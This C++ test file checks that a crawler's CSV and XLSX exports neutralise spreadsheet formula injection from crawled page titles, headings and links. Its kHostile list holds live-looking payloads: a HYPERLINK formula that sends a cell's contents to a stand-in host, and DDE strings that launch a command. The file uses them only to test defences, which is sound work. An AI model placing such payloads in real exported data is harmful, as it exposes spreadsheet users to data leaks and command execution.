// Texts a crawled site controls (titles, headings, anchors, URLs) never become live formulas
// in an export: every CSV writer is read back the way a spreadsheet imports it, and the
// workbook keeps such texts as plain strings.
#include <gtest/gtest.h>

#include <cstdio>
#include <fstream>
#include <nlohmann/json.hpp>
#include <string>
#include <vector>

#include "analysis/domain_tools_run.h"
#include "foundation/csv_export.h"
#include "model/links.h"
#include "platform/locale_info.h"
#include "reports/export_progress.h"
#include "reports/tab_exports.h"
#include "reports/xlsx_export.h"
#include "support/model_fixture.h"
#include "support/sample_pages.h"
#include "support/temp_dir.h"
#include "support/test_paths.h"
#include "ui/control/export_jobs.h"
#include "ui/control/export_tab_rows.h"
#include "ui/control/site_structure.h"

namespace kes {
namespace {

// The tests pick entries by position (0, 1 and 2) and SetUp makes one page for each, so append new
// texts rather than reorder these. The first entry holds quotes and commas as well, so a cell
// quoted badly would also fall apart on reading.
const std::vector<std::string> kHostile = {
    "=HYPERLINK(\"http://evil.invalid/?leak=\"&A1,\"Click me\")",
    "=cmd|' /C calc'!A0",
    "+SUM(1,2)",
    "-2+3+cmd|' /C calc'!A0",
    "@SUM(A1:A9)",
    "\t=1+1",
};

// tests/data/reports/read_csv_as_sheet.py's JSON for a file.
nlohmann::json ReadAsSheet(const std::filesystem::path& file, const std::string& sep) {
    // The shell runs this line, and the single quotes keep spaces and a separator such as ; in one
    // argument; a path holding a single quote would break it. The error stream is merged in, so a
    // Python traceback ends up in the text shown on failure.
    const std::string cmd = "/usr/bin/python3 '" + test::TestDataDir() + "/reports/read_csv_as_sheet.py' '" +
                            file.string() + "' '" + sep + "' 2>&1";
    std::string out;
    if (FILE* p = popen(cmd.c_str(), "r")) {
        char buf[4096];
        std::size_t n;
        while ((n = fread(buf, 1, sizeof buf, p)) > 0) out.append(buf, n);
        pclose(p);
    }
    // The last argument turns exceptions off: output that is no JSON, or none at all when popen
    // fails, gives a discarded value, and the check below prints the raw text.
    auto js = nlohmann::json::parse(out, nullptr, false);
    EXPECT_FALSE(js.is_discarded()) << out;
    return js;
}

// No formula in the file, and each hostile text is there as text (behind its apostrophe).
void ExpectNoFormula(const std::filesystem::path& file, const std::string& sep,
                     const std::vector<std::string>& mustHold) {
    // One test checks several files through this helper, so a failure has to name its file.
    SCOPED_TRACE(file.filename().string());
    const auto js = ReadAsSheet(file, sep);
    EXPECT_TRUE(js["formulas"].empty()) << js["formulas"].dump();
    EXPECT_TRUE(js["live"].empty()) << js["live"].dump();
    for (const std::string& text : mustHold) {
        bool found = false;
        // The whole cell must match with its apostrophe: for +SUM(1,2) only '+SUM(1,2) counts, so
        // a text that was cut, split at its comma or left unguarded is not found.
        for (const auto& c : js["cells"]) found = found || c.get<std::string>() == "'" + text;
        EXPECT_TRUE(found) << text;
    }
}

// Fills the page store with six pages, /p0/ to /p5/, page i carrying kHostile[i] as title,
// description and heading, so exports of different columns meet the same texts.
class CsvFormulaTest : public test::CrawlListsTest {
protected:
    void SetUp() override {
        CrawlListsTest::SetUp();
        // The separator follows the machine's locale, so the reader is given it instead of a fixed
        // comma; with another one the rows would not split into the cells that were written.
        sep_ = LocaleListSeparator();
        for (std::size_t i = 0; i < kHostile.size(); ++i) {
            auto h = std::make_unique<TURIHTML>("https://example.com/p" + std::to_string(i) + "/");
            h->Code = 200;
            h->SetContentType("text/html");
            h->SetStatus("200 OK");
            test::SetMeta(*h, stIndexTitle, kHostile[i]);
            test::SetMeta(*h, stIndexDescription, kHostile[i]);
            h->SetHString(0, kHostile[i]);
            test::AddPage(S(), std::move(h));
        }
    }
    TFilteredPageList& S() { return lists_->PageStore; }
    std::string sep_;
};

// By default a signed text stays bare only when it is a whole number: -1e-3 passes, -1e lacks its
// exponent digits and gets an apostrophe. A lone sign passes too. The Text kind also guards
// numbers, a leading space and a leading apostrophe, but leaves x=1 alone, as its equals sign is
// not at the start.
TEST(CsvSafeCell, FormulaStartsGetAnApostropheNumbersStayNumbers) {
    // value is the result expected from the default kind, text the one from TCsvCell::Text.
    struct TCase {
        std::string cell, value, text;
    };
    const std::vector<TCase> cases = {
        {"", "", ""},
        {"plain", "plain", "plain"},
        {"=1+1", "'=1+1", "'=1+1"},
        {"+SUM(1)", "'+SUM(1)", "'+SUM(1)"},
        {"-2+3", "'-2+3", "'-2+3"},
        {"@x", "'@x", "'@x"},
        {"\tx", "'\tx", "'\tx"},
        {"\rx", "'\rx", "'\rx"},
        {"-12", "-12", "'-12"},
        {"+3.5", "+3.5", "'+3.5"},
        {"-0,25", "-0,25", "'-0,25"},
        {"-1e-3", "-1e-3", "'-1e-3"},
        {"-1e", "'-1e", "'-1e"},
        {"-", "-", "'-"},
        {"+", "+", "'+"},
        {"2024", "2024", "'2024"},
        {" x", " x", "' x"},
        {"x=1", "x=1", "x=1"},
        {"'=quoted", "'=quoted", "''=quoted"},
    };
    for (const TCase& c : cases) {
        EXPECT_EQ(CsvSafeCell(c.cell), c.value) << c.cell;
        EXPECT_EQ(CsvSafeCell(c.cell, TCsvCell::Text), c.text) << c.cell;
    }
}

// Each writer's file goes through the same reader. A writer added to the program needs a block of
// its own here, as nothing finds it by itself.
TEST_F(CsvFormulaTest, EveryCsvWriterIsReadWithoutAFormula) {
    test::TempDir dir;
    // Tab exports (the pages grid, page details and custom reports write through it).
    for (int tab : {tabAllLinks, tabHeadings}) {
        const auto file = dir.file("tab" + std::to_string(tab) + ".csv");
        TTabSheetRows rows(S(), tab, *ExportTabFields(tab), false);
        // The title starts with an equals sign too, so the check covers what is written around the
        // rows as well as the cells.
        WriteTabCSV(file, "=tab", rows, "credit");
        // Only sample texts are looked for in each tab, but the search for formulas still covers
        // the whole file.
        ExpectNoFormula(file, sep_,
                        tab == tabAllLinks ? std::vector<std::string>{kHostile[0], kHostile[2]}
                                           : std::vector<std::string>{kHostile[1]});
    }
    // Domain tools and the page tools' keyword lists.
    TDomainToolTable table;
    table.Columns = {"Keyword", "Count", "Share"};
    // Every row pairs a hostile keyword with two negative numbers, which start with a minus sign
    // just as one of the hostile texts does.
    for (const std::string& h : kHostile) table.Rows.push_back({h, "-3", "-0.5"});
    // The path returned is the one read back, not the one asked for.
    const std::string tool =
        ExportDomainToolCSV(dir.file("tool.csv").string(), "Keywords", {table}, "credit");
    ExpectNoFormula(tool, sep_, kHostile);
    {
        // Negative numbers stay numbers.
        const auto js = ReadAsSheet(tool, sep_);
        int negatives = 0;
        for (const auto& c : js["cells"]) negatives += c == "-3" || c == "-0.5";
        // Six rows with two negatives each make 12. Guarded numbers would read as '-3 and '-0.5,
        // match nothing and leave the count at 0.
        EXPECT_EQ(negatives, 2 * static_cast<int>(kHostile.size()));
    }
    // A page's link list.
    TLinkList links;
    for (const std::string& h : kHostile) {
        TLink* l = links.Add("https://example.com/x", ltLink);
        l->Alt = h;
        l->Title = h;
    }
    links.SaveToCSVFile(dir.file("links.csv"));
    ExpectNoFormula(dir.file("links.csv"), sep_, kHostile);
    // The site structure.
    TSiteStructure structure;
    structure.Build(S(), "example.com", "https://example.com/");
    {
        // The block closes the stream before the file is read back; without it the last buffered
        // part could be missing.
        std::ofstream out(dir.file("structure.csv"), std::ios::binary);
        out << structure.ExportText(
            sep_, [](const std::string& s) { return s; }, "credit");
    }
    // No text is required here; the file only has to be free of formulas.
    ExpectNoFormula(dir.file("structure.csv"), sep_, {});
}

TEST_F(CsvFormulaTest, WorkbookKeepsHostileTextsAsStrings) {
    test::TempDir dir;
    TReportMeterData meter;
    meter.Domain = "example.com";
    TExportProgressState progress;
    const auto file = dir.file("export.xlsx");
    ExportProjectWorkbook(file, S(), {tabAllLinks, tabHeadings}, false, meter, "credit", progress);
    const auto js = ReadAsSheet(file, "");
    EXPECT_TRUE(js["formulas"].empty()) << js["formulas"].dump();
    for (const std::string& h : kHostile) {
        if (h.front() == '\t') continue;  // the workbook writer repairs control characters
        bool found = false;
        // Unlike in the CSV files, the text must come back without an apostrophe: a workbook cell
        // carries its own type, so an added character would be a change to the data.
        for (const auto& c : js["cells"]) found = found || c.get<std::string>() == h;
        EXPECT_TRUE(found) << h;  // unchanged, as a string
    }
}

}  // namespace
}  // namespace kes
